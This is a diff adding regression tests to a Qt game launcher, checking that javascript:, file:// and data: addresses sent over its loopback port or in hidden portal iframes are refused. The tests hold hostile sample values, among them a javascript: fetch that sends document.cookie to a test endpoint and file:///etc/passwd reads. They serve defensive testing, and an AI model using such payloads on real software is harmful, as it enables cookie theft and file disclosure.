@@ -17,6 +17,7 @@
 #include <QScreen>
 #include <QTimer>
 #include <QWindow>
+#include <algorithm>
 #include <gtest/gtest.h>
 #include <memory>
 
@@ -266,6 +267,91 @@ TEST_F(LauncherWindow, JumptoOverTheLoopbackPortSteersTheBrowser)
         }
         return false;
     }));
+}
+
+// Whether the launcher wrote the debug line.
+bool Wrote(const desktop::FakeDesktopServices& services, const std::u16string& line)
+{
+    const auto lines = services.DebugLines();
+    return std::find(lines.begin(), lines.end(), line) != lines.end();
+}
+
+TEST_F(LauncherWindow, JumptoToAnythingButAWebPageLeavesThePageAsItWas)
+{
+    Server().Serve("/start.html", {"<!DOCTYPE html><title>start</title>", "no-store", {}});
+    Server().Serve("/steered.html", {"<!DOCTYPE html><title>steered</title>", "no-store", {}});
+    Server().Serve("/leak", {"", "no-store", {}});
+    TForm1& form = OpenManual();
+    ASSERT_TRUE(WaitUntil([&] { return m_navigated.count(kBlank) == 2; }));
+    const QString start = At(QStringLiteral("/start.html"));
+    ASSERT_TRUE(NavigateAndWait(start));
+    const QStringList navigatedBefore = m_navigated;
+
+    const std::u16string leak = At(QStringLiteral("/leak")).toStdU16String();
+    const std::u16string hostile[] = {
+        u"javascript:fetch('" + leak + u"?'+document.cookie)",
+        u"JavaScript:fetch('" + leak + u"')",
+        u"file:///etc/passwd",
+        u"data:text/html,<form>",
+        u"client://loadgame|file:///etc/passwd",
+        u"client://loadgame|javascript:fetch('" + leak + u"')",
+    };
+    Client client(LauncherPort);
+    ASSERT_TRUE(client.Connected());
+    for (const auto& address : hostile) {
+        SCOPED_TRACE(QString::fromStdU16String(address).toStdString());
+        // "jumpto" drops the first 18 code units of its address.
+        ASSERT_TRUE(client.Send(Utf16(u"jumpto#client://loadgame|" + address)));
+        EXPECT_TRUE(WaitUntil([&] { return Wrote(*m_fake, u"Navigation refused：" + address); }));
+    }
+    // A web page sent after them arrives next: nothing that was refused went on in between.
+    const QString steered = At(QStringLiteral("/steered.html"));
+    ASSERT_TRUE(client.Send(Utf16(u"jumpto#client://loadgame|" + steered.toStdU16String())));
+    ASSERT_TRUE(WaitUntil([&] { return m_completed.contains(steered); }));
+    EXPECT_EQ(m_navigated, navigatedBefore + QStringList{steered});
+    EXPECT_EQ(Server().Count("/leak"), 0);
+    EXPECT_TRUE(form.isVisible());
+}
+
+TEST_F(LauncherWindow, ALaunchAddressOfNoWebPageFromAPortalFrameStartsNoGame)
+{
+    GamePort = FreePort();
+    TForm1& form = OpenManual();
+    Form2 = new TForm2(*m_fake);
+    Form2->SetPortalWindow(Form1);
+    ASSERT_TRUE(WaitUntil([&] { return m_navigated.count(kBlank) == 2; }));
+    // Hidden frames, as an advertisement in the portal could hold them; the last one is a data
+    // document whose address carries the game-page marker.
+    const QString frames[] = {
+        QStringLiteral("client://loadgame|file:///etc/passwd"),
+        QStringLiteral("client://loadgame|data:text/html,<form>login</form>"),
+        QStringLiteral("client://loadgame|javascript:alert(1)"),
+        QStringLiteral("data:text/html,http://127.0.0.1:18631/playgame_1.html"),
+    };
+    QString body;
+    for (const QString& frame : frames)
+        body += QStringLiteral("<iframe width=10 height=10 src=\"%1\"></iframe>")
+                    .arg(frame.toHtmlEscaped());
+    Server().Serve("/portal.html", {"<!DOCTYPE html>" + body.toUtf8(), "no-store", {}});
+    const QString portal = At(QStringLiteral("/portal.html"));
+    ASSERT_TRUE(NavigateAndWait(portal));
+
+    const std::u16string refused[] = {
+        u"Game start refused：file:///etc/passwd",
+        u"Game start refused：data:text/html,<form>login</form>",
+        u"Game start refused：javascript:alert(1)",
+        u"Game start refused：data:text/html,http://127.0.0.1:18631/playgame_1.html",
+    };
+    for (const auto& line : refused) {
+        SCOPED_TRACE(QString::fromStdU16String(line).toStdString());
+        EXPECT_TRUE(WaitUntil([&] { return Wrote(*m_fake, line); }))
+            << "navigated: " << m_navigated.join(", ").toStdString();
+    }
+    EXPECT_TRUE(form.isVisible());
+    EXPECT_FALSE(Form2->isVisible());
+    EXPECT_FALSE(Form2->GameLoaded());
+    EXPECT_TRUE(form.IdTCPServer0.Active());
+    EXPECT_EQ(form.WebBrowser1->LocationURL(), portal);
 }
 
 TEST_F(LauncherWindow, ManualModeShowsTheDebugBoxAndGoNavigatesToItsTextAsTyped)
